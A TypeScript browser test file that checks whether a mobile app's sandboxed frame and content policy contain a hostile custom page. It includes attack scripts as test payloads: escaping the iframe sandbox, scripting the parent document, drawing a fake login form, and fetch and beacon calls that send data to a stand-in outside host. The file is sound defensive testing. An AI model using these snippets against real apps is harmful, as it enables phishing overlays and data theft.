// Custom pages as a hostile author would write them, made here at run time and served in place of
// a shipped page file: the frame and the policies must keep them away from the app.
import assert from 'node:assert/strict';
import { after, before, describe, it } from 'node:test';

import type { Browser } from 'playwright-core';

import { catalogueTables } from '../src/catalogue/generated/catalogue-data';
import { sealPage } from '../tools/web/content-policy';
import { AppShellPage } from './pages/app-shell-page';
import { CustomPagePage, shippedPages } from './pages/custom-page-page';
import { appUrl, launchBrowser, newPhonePage, type PhonePage } from './support/browser';
import { serveBuild, type StaticHost } from './support/static-host';
import { tapToMove } from './support/taps';

const ROOT = catalogueTables.rootRoute;
const showcase = shippedPages().find(
  (page) =>
    page.hrefs.includes('tessalyV3://about') &&
    page.hrefs.some((href) => href.startsWith('https://')),
);
assert.ok(showcase !== undefined, 'a shipped page links to the about screen and the web');
const PAGE = showcase.route;
const PAGE_PATH = `/app-assets/downloaded_assets${PAGE}/index.html`;
const WEB_LINK = showcase.hrefs.find((href) => href.startsWith('https://'))!;
const OUTSIDE = 'https://outside.example';
/** Page files lie two folders below the asset root. */
const PAGE_DEPTH = 2;

/** Hosts a test left open when it failed: closed after all, so that the run can end. */
const openHosts: StaticHost[] = [];

type Served = {
  readonly phone: PhonePage;
  readonly host: StaticHost;
  readonly outside: string[];
  readonly popups: string[];
};

/**
 * A phone on a host of the build whose page file is `html`, sealed as the build seals page files
 * or as it stands, with every request to the outside recorded (and answered, so that nothing
 * hangs). The host is a real one: a page answered by the browser's own interception would count
 * as a public site, whose requests to this machine the browser refuses.
 */
async function serve(
  browser: Browser,
  html: string | ((origin: string) => string),
  isSealed: boolean,
): Promise<Served> {
  let body = '';
  const host = await serveBuild((pathname, response) => {
    if (pathname !== PAGE_PATH) return false;
    response.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' });
    response.end(body);
    return true;
  });
  openHosts.push(host);
  const page = typeof html === 'string' ? html : html(host.origin);
  body = isSealed ? sealPage(page, PAGE_DEPTH) : page;
  const phone = await newPhonePage(browser);
  const outside: string[] = [];
  await phone.context.route(`${OUTSIDE}/**`, (route) => {
    outside.push(route.request().url());
    return route.fulfill({ contentType: 'text/plain', body: 'outside' });
  });
  const popups: string[] = [];
  phone.context.on('page', (opened) => popups.push(opened.url()));
  return {
    phone,
    host,
    outside,
    popups,
  };
}

async function openPage(
  phone: PhonePage,
  origin: string,
): Promise<{ shell: AppShellPage; custom: CustomPagePage }> {
  const shell = new AppShellPage(phone.page);
  await phone.page.goto(`${origin}${PAGE}?ads=fail`);
  await shell.waitForTop(PAGE, 20000);
  return { shell, custom: new CustomPagePage(phone.page, PAGE) };
}

async function closeAll({ phone, host }: Served): Promise<void> {
  await phone.close();
  await host.close();
}

/** What a page script reaches: each attack records its name in `reached` if it did not throw. */
const ATTACKS: readonly (readonly [name: string, script: string])[] = [
  ['reads the app document', 'parent.document.title'],
  [
    'sends the app away with a link made in its document',
    `const a = parent.document.createElement('a'); a.href = '${OUTSIDE}/link';
     parent.document.body.append(a); a.click();`,
  ],
  ['sends the app away by its navigation', `parent.navigation.navigate('${OUTSIDE}/navigate')`],
  ['undoes its sandbox', "frameElement.removeAttribute('sandbox'); location.reload();"],
  ['pushes an address no screen has', "parent.history.pushState({}, '', '/nowhere')"],
  ['runs a script in the app', "parent.eval('1')"],
  ['reads the storage of the app', "localStorage.getItem('FIREBASE_ANALYTICS_ENABLED')"],
  ['registers a service worker', "await navigator.serviceWorker.register('sw.js')"],
  ['opens a window that keeps the app as opener', `parent.open('${OUTSIDE}/popup')`],
  [
    'draws a login over the app',
    `parent.document.body.insertAdjacentHTML('beforeend', '<form id="fake-login"></form>')`,
  ],
];

function attackPage(): string {
  const attempts = ATTACKS.map(
    ([name, script]) =>
      `try { await (async () => { ${script} })(); reached.push(${JSON.stringify(name)}); } catch (e) {}`,
  ).join('\n');
  return `<!doctype html><html><head><script>
window.reached = [];
window.attack = async function () { ${attempts} };
window.attack().then(function () { document.title = 'attacked'; });
document.addEventListener('click', function () { window.attack(); });
</script></head><body><p id="bait">bad page</p></body></html>`;
}

describe('a hostile custom page in the browser', () => {
  let browser: Browser;
  before(async () => {
    browser = await launchBrowser();
  });
  after(async () => {
    await browser.close();
    await Promise.all(openHosts.map((host) => host.close()));
  });

  it('reaches nothing of the app, as it loads or on a tap, even without the bridge', async () => {
    const served = await serve(browser, attackPage(), false);
    const { phone, host, outside, popups } = served;
    const { shell, custom } = await openPage(phone, host.origin);
    const frame = await custom.frame();
    await frame.waitForFunction(() => document.title === 'attacked', undefined, { timeout: 15000 });
    assert.deepEqual(await frame.evaluate(() => (window as { reached?: string[] }).reached), []);
    await custom.content().locator('#bait').click();
    await phone.page.waitForTimeout(500);
    assert.deepEqual(await frame.evaluate(() => (window as { reached?: string[] }).reached), []);

    assert.equal(new URL(phone.page.url()).origin, host.origin);
    assert.equal(shell.pathname(), PAGE);
    assert.equal(await phone.page.locator('#fake-login').count(), 0);
    assert.equal(
      await phone.page.evaluate(
        async () => (await navigator.serviceWorker.getRegistrations()).length,
      ),
      0,
    );
    assert.equal(await custom.frameElement().getAttribute('sandbox'), 'allow-scripts allow-forms');
    assert.deepEqual(popups, []);
    assert.deepEqual(outside, []);
    assert.deepEqual(await shell.screenRoutes(), [ROOT, PAGE]);
    await closeAll(served);
  });

  it('is served by the build with its policy and the bridge before its own content', async () => {
    const shipped = await (await fetch(appUrl(PAGE_PATH))).text();
    const head = /<head[^>]*>([\s\S]*?)<\/head>/i.exec(shipped)?.[1] ?? '';
    assert.match(
      head,
      /^<meta http-equiv="Content-Security-Policy" content="default-src 'self';[^"]*"><script src="\.\.\/\.\.\/page-bridge\.js"><\/script>/,
    );
    const bridge = await fetch(appUrl('/app-assets/page-bridge.js'));
    assert.equal(bridge.status, 200);
    assert.match(bridge.headers.get('content-type') ?? '', /javascript/);
  });

  it('sends nothing to another site, by script, beacon, picture or style sheet', async () => {
    const page = `<!doctype html><html><head>
<link rel="stylesheet" href="${OUTSIDE}/style.css">
<script>
window.tries = [];
fetch('${OUTSIDE}/fetch').then(function () { tries.push('fetch'); }, function () {});
try { if (navigator.sendBeacon('${OUTSIDE}/beacon', 'x')) tries.push('beacon'); } catch (e) {}
new Image().src = '${OUTSIDE}/picture.png';
</script></head><body><img src="${OUTSIDE}/markup.png" alt=""><p id="done">page</p></body></html>`;
    const served = await serve(browser, page, true);
    const { custom } = await openPage(served.phone, served.host.origin);
    await custom.content().locator('#done').waitFor({ timeout: 15000 });
    await served.phone.page.waitForTimeout(1000);
    assert.deepEqual(served.outside, []);
    await closeAll(served);
  });

  it('leaves the app page itself no way to another site', async () => {
    const phone = await newPhonePage(browser);
    const outside: string[] = [];
    await phone.context.route(`${OUTSIDE}/**`, (route) => {
      outside.push(route.request().url());
      return route.fulfill({ contentType: 'text/plain', body: 'outside' });
    });
    const shell = new AppShellPage(phone.page);
    await shell.open('/?ads=fail');
    await shell.waitForTop(ROOT, 20000);
    const results = await phone.page.evaluate(async (site) => {
      const fetched = await fetch(`${site}/fetch`).then(
        () => 'fetched',
        () => 'refused',
      );
      const picture = await new Promise<string>((resolve) => {
        const image = new Image();
        image.onload = () => resolve('loaded');
        image.onerror = () => resolve('refused');
        image.src = `${site}/picture.png`;
      });
      return [fetched, picture];
    }, OUTSIDE);
    assert.deepEqual(results, ['refused', 'refused']);
    assert.deepEqual(outside, []);
    await phone.close();
  });

  it("opens the about screen for a link to the app's own address, in the same tab", async () => {
    const page = (origin: string): string => `<!doctype html><html><head></head><body>
<a id="path" href="/about">about</a>
<a id="full" href="${origin}/about" target="_blank">about in a new tab</a>
<a id="none" href="/no-such-screen">nothing</a></body></html>`;
    for (const link of ['#path', '#full', '#none']) {
      const served = await serve(browser, page, true);
      const { phone, popups } = served;
      const { shell, custom } = await openPage(phone, served.host.origin);
      await custom.content().locator(link).click();
      if (link === '#none') {
        await phone.page.waitForTimeout(800);
        assert.deepEqual(await shell.screenRoutes(), [ROOT, PAGE], link);
      } else {
        await shell.arriveAt('/about');
        assert.deepEqual(await shell.screenRoutes(), [ROOT, PAGE, '/about'], link);
      }
      assert.deepEqual(popups, [], link);
      await closeAll(served);
    }
  });

  // A page that moves itself in its head, on every load: followed once at most, never in a loop.
  const SELF_MOVES: readonly (readonly [name: string, script: string])[] = [
    ['to a screen of the app', "location.replace('/about');"],
    ['to itself again', "location.replace('index.html?again=' + Date.now());"],
  ];
  // Without the bridge a page that reloads itself loops on its own, as in any tab: what the app
  // must not do is keep such a loop going, so that case is the screen move.
  for (const isSealed of [true, false]) {
    for (const [name, script] of SELF_MOVES.slice(0, isSealed ? undefined : 1)) {
      it(`stops a page ${isSealed ? 'with' : 'without'} the bridge that moves itself ${name}`, async () => {
        const page = `<!doctype html><html><head><script>${script}</script></head><body><p>moving</p></body></html>`;
        const served = await serve(browser, page, isSealed);
        const { phone, popups } = served;
        let loads = 0;
        phone.page.on('request', (request) => {
          const isPageFile = new URL(request.url()).pathname === PAGE_PATH;
          if (isPageFile && request.frame() !== phone.page.mainFrame()) loads += 1;
        });
        const { shell } = await openPage(phone, served.host.origin);
        await phone.page.waitForTimeout(3000);
        // its first load, the move followed, the move that stops it and one the page had begun
        // before the app heard of that: four at most (a loop made some 120 in this time)
        assert.ok(loads <= 4, `the page loaded ${loads} times`);
        assert.deepEqual(popups, []);
        const routes = await shell.screenRoutes();
        assert.ok(routes.filter((route) => route === '/about').length <= 1, routes.join(' '));
        assert.deepEqual(phone.pageErrors, []);
        await closeAll(served);
      });
    }
  }

  it('decides a link tapped before the page has loaded, as after', async () => {
    const phone = await newPhonePage(browser);
    // the page's pictures never arrive, so the frame never fires its load event
    await phone.context.route(
      `**/app-assets/downloaded_assets${PAGE}/*.{png,jpg,webp}`,
      () => undefined,
    );
    await phone.context.route(`${new URL(WEB_LINK).origin}/**`, (route) =>
      route.fulfill({ contentType: 'text/plain', body: 'download' }),
    );
    const shell = new AppShellPage(phone.page);
    await shell.open(`${PAGE}?ads=fail`);
    await shell.waitForTop(PAGE, 20000);
    const custom = new CustomPagePage(phone.page, PAGE);
    await custom.link(WEB_LINK).waitFor({ timeout: 15000 });
    const newTab = phone.context.waitForEvent('page');
    await tapToMove(custom.link(WEB_LINK));
    await (await newTab).waitForURL(WEB_LINK);

    await tapToMove(custom.link('tessalyV3://about'));
    await shell.arriveAt('/about');
    assert.deepEqual(await shell.screenRoutes(), [ROOT, PAGE, '/about']);
    await phone.close();
  });
});
